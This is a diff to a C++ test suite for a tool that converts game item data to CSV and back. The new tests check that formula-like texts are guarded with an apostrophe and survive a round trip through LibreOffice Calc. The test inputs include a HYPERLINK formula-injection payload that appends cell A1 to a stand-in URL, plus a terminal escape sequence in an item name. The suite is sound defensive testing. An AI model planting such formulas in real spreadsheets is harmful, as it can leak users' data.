@@ -167,6 +167,85 @@ bool makeGame(const QTemporaryDir &dir)
         && write("text/english/game/pro_item.msg", readBytes(QDir(SamplesDir).filePath(Messages)));
 }
 
+// Texts that a spreadsheet takes for something else unless told: numbers,
+// dates, truth values and formulas.
+const QStringList RiskyTexts = {QStringLiteral(".223"),
+                                QStringLiteral("10mm"),
+                                QStringLiteral("=1+1"),
+                                QStringLiteral("+5"),
+                                QStringLiteral("-5"),
+                                QStringLiteral("@SUM(1;2)"),
+                                QStringLiteral("'Tis"),
+                                QStringLiteral("''Tis"),
+                                QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1;\"Open\")"),
+                                QStringLiteral("1/2"),
+                                QStringLiteral("1e5"),
+                                QStringLiteral("TRUE"),
+                                QStringLiteral("007"),
+                                QStringLiteral("12:30"),
+                                QStringLiteral("50%"),
+                                QStringLiteral("-"),
+                                QStringLiteral("'"),
+                                QStringLiteral("'=1+1")};
+
+// pro_item.msg with the text of every item's line (from 600 on) replaced,
+// in turn, by one of texts.
+QByteArray withItemTexts(const QByteArray &messages, const QStringList &texts)
+{
+    static const QRegularExpression itemLine(QStringLiteral("^\\{(\\d+)\\}\\{\\}\\{.*\\}\r?$"),
+                                             QRegularExpression::MultilineOption);
+    QString text = QString::fromLatin1(messages);
+    qsizetype next = 0;
+    QString out;
+    qsizetype from = 0;
+    for (QRegularExpressionMatchIterator it = itemLine.globalMatch(text); it.hasNext();) {
+        const QRegularExpressionMatch match = it.next();
+        if (match.captured(1).toInt() < 600)
+            continue;
+        out += text.mid(from, match.capturedStart() - from);
+        out += QStringLiteral("{%1}{}{%2}").arg(match.captured(1), texts.at(next++ % texts.size()));
+        if (match.captured(0).endsWith(u'\r'))
+            out += u'\r';
+        from = match.capturedEnd();
+    }
+    out += text.mid(from);
+    return out.toLatin1();
+}
+
+// A folder's CSV through LibreOffice Calc and back, with the settings the
+// README gives: UTF-8, comma, double quote, from the first line; on import
+// "Format quoted field as text", on export "Quote all text cells".
+bool throughCalc(const QString &office, const QTemporaryDir &dir, const QString &csv)
+{
+    const QString profile = QUrl::fromLocalFile(dir.filePath(QStringLiteral("profile"))).toString();
+    const auto calc = [&](const QStringList &arguments) {
+        return runProgram(office,
+                          QStringList{QStringLiteral("-env:UserInstallation=") + profile, QStringLiteral("--headless")}
+                              + arguments,
+                          dir.path());
+    };
+    const QString csvOptions = QStringLiteral("44,34,76,1,,0,true");
+    Run run = calc({QStringLiteral("--infilter=CSV:") + csvOptions, QStringLiteral("--convert-to"),
+                    QStringLiteral("ods"), QStringLiteral("--outdir"), QStringLiteral("ods"), csv});
+    const QString ods =
+        dir.filePath(QStringLiteral("ods/") + QFileInfo(csv).completeBaseName() + QStringLiteral(".ods"));
+    if (!QFile::exists(ods)) {
+        qWarning("%s", run.err.constData());
+        return false;
+    }
+    run = calc({QStringLiteral("--convert-to"), QStringLiteral("csv:Text - txt - csv (StarCalc):") + csvOptions,
+                QStringLiteral("--outdir"), QStringLiteral("back"), ods});
+    const QString back = dir.filePath(QStringLiteral("back/") + QFileInfo(csv).fileName());
+    if (!QFile::exists(back)) {
+        qWarning("%s", run.err.constData());
+        return false;
+    }
+    const bool moved = QFile::remove(dir.filePath(csv)) && QFile::rename(back, dir.filePath(csv));
+    QDir(dir.filePath(QStringLiteral("ods"))).removeRecursively();
+    QDir(dir.filePath(QStringLiteral("back"))).removeRecursively();
+    return moved;
+}
+
 } // namespace
 
 class TstCliTable : public QObject
@@ -383,6 +462,82 @@ private slots:
         QCOMPARE(snapshot(dir.path()), before);
     }
 
+    // A text in a name, a description, a frame list's entry and a file's
+    // name: its cell as table writes it (quoted; an apostrophe before a
+    // text a spreadsheet would run), and apply reads it back unchanged.
+    void textCells_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::newRow("plain") << "Blade" << QByteArray("\"Blade\"");
+        QTest::newRow("number-like") << ".223" << QByteArray("\".223\"");
+        QTest::newRow("formula") << "=1+1" << QByteArray("\"'=1+1\"");
+        QTest::newRow("plus") << "+5" << QByteArray("\"'+5\"");
+        QTest::newRow("minus") << "-5" << QByteArray("\"'-5\"");
+        QTest::newRow("at") << "@SUM(1;2)" << QByteArray("\"'@SUM(1;2)\"");
+        QTest::newRow("tab") << "\tTab" << QByteArray("\"'\tTab\"");
+        QTest::newRow("carriage return") << "\rReturn" << QByteArray("\"'\rReturn\"");
+        QTest::newRow("hyperlink") << "=HYPERLINK(\"http://example.invalid/?\"&A1;\"Open\")"
+                                   << QByteArray("\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1;\"\"Open\"\")\"");
+        QTest::newRow("apostrophe") << "'Tis" << QByteArray("\"''Tis\"");
+        QTest::newRow("two apostrophes") << "''Tis" << QByteArray("\"'''Tis\"");
+        QTest::newRow("apostrophe alone") << "'" << QByteArray("\"''\"");
+        QTest::newRow("apostrophe, formula") << "'=1+1" << QByteArray("\"''=1+1\"");
+        QTest::newRow("apostrophe inside") << "Rock'n'Roll" << QByteArray("\"Rock'n'Roll\"");
+        QTest::newRow("space first") << " =1+1" << QByteArray("\" =1+1\"");
+    }
+
+    void textCells()
+    {
+        QFETCH(QString, text);
+        QFETCH(QByteArray, cell);
+        QTemporaryDir dir;
+        QVERIFY(makeGame(dir));
+        // The sword's ground frame is 28. A CR cannot be inside a line of
+        // pro_item.msg or of a list, so it is tried in the file's name alone.
+        const bool inLines = !text.contains(u'\r');
+        if (inLines) {
+            const QString messages = dir.filePath(QStringLiteral("text/english/game/pro_item.msg"));
+            QByteArray msg = readBytes(messages);
+            QVERIFY(msg.contains("{600}{}{Short Sword}"));
+            msg.replace("{600}{}{Short Sword}", "{600}{}{" + text.toLatin1() + "}");
+            msg.replace("{601}{}{A short, broad blade. Good for swinging and for thrusting.}",
+                        "{601}{}{" + text.toLatin1() + "}");
+            QVERIFY(writeBytes(messages, msg));
+            QByteArray frames;
+            for (int line = 0; line < 28; ++line)
+                frames += "moss" + QByteArray::number(line) + ".frm\r\n";
+            QVERIFY(writeBytes(dir.filePath(QStringLiteral("art/items/items.lst")), frames + text.toLatin1() + "\r\n"));
+        }
+        QString file = text + QStringLiteral(".pro");
+        file.replace(u'/', u'_');
+        QVERIFY(QFile::rename(dir.filePath(QStringLiteral("SWORD.PRO")), dir.filePath(file)));
+        QByteArray fileCell = cell.chopped(1) + ".pro\"";
+        fileCell.replace('/', '_');
+
+        const QStringList data = {QStringLiteral("--data"), dir.path()};
+        const Run table = cli(QStringList{QStringLiteral("table"), QStringLiteral("-o"), QStringLiteral("t.csv")} + data
+                                  + QStringList{QStringLiteral("--"), file},
+                              dir.path());
+        QCOMPARE(table.err, QByteArray());
+        QCOMPARE(table.exitCode, 0);
+        const QByteArray written = readBytes(dir.filePath(QStringLiteral("t.csv")));
+        const QByteArray row = written.mid(written.indexOf("\r\n") + 2);
+        QVERIFY2(row.startsWith(fileCell + ",sha256:"), row.constData());
+        if (inLines) {
+            QVERIFY2(row.contains(",6,weapon," + cell + ',' + cell + ','), row.constData());
+            QVERIFY2(row.contains(',' + cell + ",["), row.constData()); // BaseGround, then BaseInven
+        }
+
+        const QMap<QString, QByteArray> before = snapshot(dir.path());
+        const Run apply =
+            cli(QStringList{QStringLiteral("apply")} + data + QStringList{QStringLiteral("t.csv")}, dir.path());
+        QCOMPARE(apply.err, QByteArray());
+        QCOMPARE(apply.exitCode, 0);
+        QCOMPARE(apply.out, summary(1, 0, 0));
+        QCOMPARE(snapshot(dir.path()), before);
+    }
+
     // One cell changed: only that field's bytes (or that line of
     // pro_item.msg) change, and the report says which.
     void applyOneCell_data()
@@ -416,15 +571,31 @@ private slots:
                                                     << "AmAC"
                                                     << "-5"
                                                     << "41:FFFFFFFB" << QByteArray("ammo_45_sp.pro: AmAC: -20 -> -5");
+        // For a name, bytes is the text stored in pro_item.msg.
         QTest::newRow("name") << "SWORD.PRO"
                               << "BaseName"
                               << "Blade, Short"
-                              << "" << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"Blade, Short\"");
+                              << "Blade, Short"
+                              << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"Blade, Short\"");
         QTest::newRow("name with a quote and a control")
             << "SWORD.PRO"
             << "BaseName"
             << "The \"Blade\"\x1b[2J"
-            << "" << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"The \\\"Blade\\\"\\u001b[2J\"");
+            << "The \"Blade\"\x1b[2J"
+            << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"The \\\"Blade\\\"\\u001b[2J\"");
+        // A leading apostrophe is taken off where it guards a text, and
+        // only there; an apostrophe is a text of its own.
+        const auto name = [](const char *row, const char *cell, const char *stored) {
+            QTest::newRow(row) << "SWORD.PRO"
+                               << "BaseName" << QString::fromLatin1(cell) << QString::fromLatin1(stored)
+                               << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"") + stored + '"';
+        };
+        name("name in the safe form", "'=2+2", "=2+2");
+        name("name without a guard", "=2+2", "=2+2");
+        name("apostrophe kept before a letter", "'Tis", "'Tis");
+        name("one of two apostrophes taken off", "''Tis", "'Tis");
+        name("apostrophe alone", "'", "'");
+        name("guarded minus", "'-5", "-5");
     }
 
     void applyOneCell()
@@ -441,7 +612,7 @@ private slots:
         QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
         QMap<QString, QByteArray> expected = snapshot(dir.path());
         if (column == u"BaseName")
-            expected[Messages].replace("{600}{}{Short Sword}", "{600}{}{" + cell.toUtf8() + '}');
+            expected[Messages].replace("{600}{}{Short Sword}", "{600}{}{" + bytes.toLatin1() + '}');
         else
             expected[file] = withChanges(expected[file], bytes);
 
@@ -939,29 +1110,10 @@ private slots:
             cli(tableArguments(shownSamples()) + QStringList{QStringLiteral("-o"), QStringLiteral("t.csv")}, dir.path())
                 .exitCode,
             0);
-        const QString profile = QUrl::fromLocalFile(dir.filePath(QStringLiteral("profile"))).toString();
-        const auto calc = [&](const QStringList &arguments) {
-            return runProgram(
-                office,
-                QStringList{QStringLiteral("-env:UserInstallation=") + profile, QStringLiteral("--headless")}
-                    + arguments,
-                dir.path());
-        };
-        // Comma, double quote, UTF-8, from the first line.
-        const QString csvOptions = QStringLiteral("44,34,76,1");
-        Run run =
-            calc({QStringLiteral("--infilter=CSV:") + csvOptions, QStringLiteral("--convert-to"), QStringLiteral("ods"),
-                  QStringLiteral("--outdir"), QStringLiteral("ods"), QStringLiteral("t.csv")});
-        QVERIFY2(QFile::exists(dir.filePath(QStringLiteral("ods/t.ods"))), run.err.constData());
-        run = calc({QStringLiteral("--convert-to"), QStringLiteral("csv:Text - txt - csv (StarCalc):") + csvOptions,
-                    QStringLiteral("--outdir"), QStringLiteral("back"), QStringLiteral("ods/t.ods")});
-        const QString back = dir.filePath(QStringLiteral("back/t.csv"));
-        QVERIFY2(QFile::exists(back), run.err.constData());
-        QVERIFY(QFile::remove(dir.filePath(QStringLiteral("t.csv"))));
-        QVERIFY(QFile::rename(back, dir.filePath(QStringLiteral("t.csv"))));
+        QVERIFY(throughCalc(office, dir, QStringLiteral("t.csv")));
 
         const QMap<QString, QByteArray> before = snapshot(dir.path());
-        run = cli(applyArguments(), dir.path());
+        Run run = cli(applyArguments(), dir.path());
         QCOMPARE(run.err, QByteArray());
         QCOMPARE(run.out, summary(int(shownSamples().size()), 0, 0));
         QCOMPARE(snapshot(dir.path()), before);
@@ -978,6 +1130,60 @@ private slots:
         QCOMPARE(run.exitCode, 0);
         QCOMPARE(run.out, "tube_launcher.pro: WMaxDmg: 100 -> 120\n" + summary(int(shownSamples().size()), 1, 1));
         QCOMPARE(snapshot(dir.path()), expected);
+    }
+
+    // Texts that Calc would take for numbers, dates or formulas, in names,
+    // descriptions and a game's frame list: Calc keeps each as the table
+    // wrote it, evaluates none, and the table applied back writes nothing.
+    void textsThroughCalc()
+    {
+        const QString office = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+        if (office.isEmpty())
+            QSKIP("LibreOffice Calc is not installed (bash scripts/setup.sh test installs it)");
+        QTemporaryDir dir;
+        QVERIFY(makeGame(dir));
+        const QString messages = dir.filePath(QStringLiteral("text/english/game/pro_item.msg"));
+        QVERIFY(writeBytes(messages, withItemTexts(readBytes(messages), RiskyTexts)));
+        QByteArray frames;
+        for (int line = 0; line < 600; ++line)
+            frames += RiskyTexts.at(line % RiskyTexts.size()).toLatin1() + "\r\n";
+        QVERIFY(writeBytes(dir.filePath(QStringLiteral("art/items/items.lst")), frames));
+        const QStringList data = {QStringLiteral("--data"), dir.path()};
+        const Run made = cli(QStringList{QStringLiteral("table"), QStringLiteral("-o"), QStringLiteral("t.csv")} + data
+                                 + shownSamples(),
+                             dir.path());
+        QCOMPARE(made.err, QByteArray());
+        QCOMPARE(made.exitCode, 0);
+        const QByteArray written = readBytes(dir.filePath(QStringLiteral("t.csv")));
+        const Table ours = Table::parse(written);
+        QVERIFY(written.contains(",\".223\",\"10mm\","));
+        QCOMPARE(ours.cell(QStringLiteral("footlocker.pro"), QStringLiteral("BaseName")), QStringLiteral("'=1+1"));
+        QCOMPARE(ours.cell(QStringLiteral("footlocker.pro"), QStringLiteral("BaseDes")), QStringLiteral("'+5"));
+
+        QVERIFY(throughCalc(office, dir, QStringLiteral("t.csv")));
+        const Table calcs = Table::parse(readBytes(dir.filePath(QStringLiteral("t.csv"))));
+        QCOMPARE(calcs.rows.size(), ours.rows.size());
+        for (qsizetype row = 0; row < ours.rows.size(); ++row) {
+            QCOMPARE(calcs.rows.at(row).size(), ours.rows.at(row).size());
+            for (qsizetype column = 0; column < ours.rows.at(row).size(); ++column) {
+                // A Calc that hid the apostrophe would write the bare text,
+                // which apply reads back as well; any other change is not.
+                const QString &mine = ours.rows.at(row).at(column);
+                const QString &theirs = calcs.rows.at(row).at(column);
+                QVERIFY2(theirs == mine || (mine.startsWith(u'\'') && theirs == mine.mid(1)),
+                         qPrintable(QStringLiteral("row %1, %2: %3 -> %4")
+                                        .arg(row + 1)
+                                        .arg(ours.rows.at(0).at(column), mine, theirs)));
+            }
+        }
+
+        const QMap<QString, QByteArray> before = snapshot(dir.path());
+        const Run run =
+            cli(QStringList{QStringLiteral("apply")} + data + QStringList{QStringLiteral("t.csv")}, dir.path());
+        QCOMPARE(run.err, QByteArray());
+        QCOMPARE(run.exitCode, 0);
+        QCOMPARE(run.out, summary(int(shownSamples().size()), 0, 0));
+        QCOMPARE(snapshot(dir.path()), before);
     }
 };
 
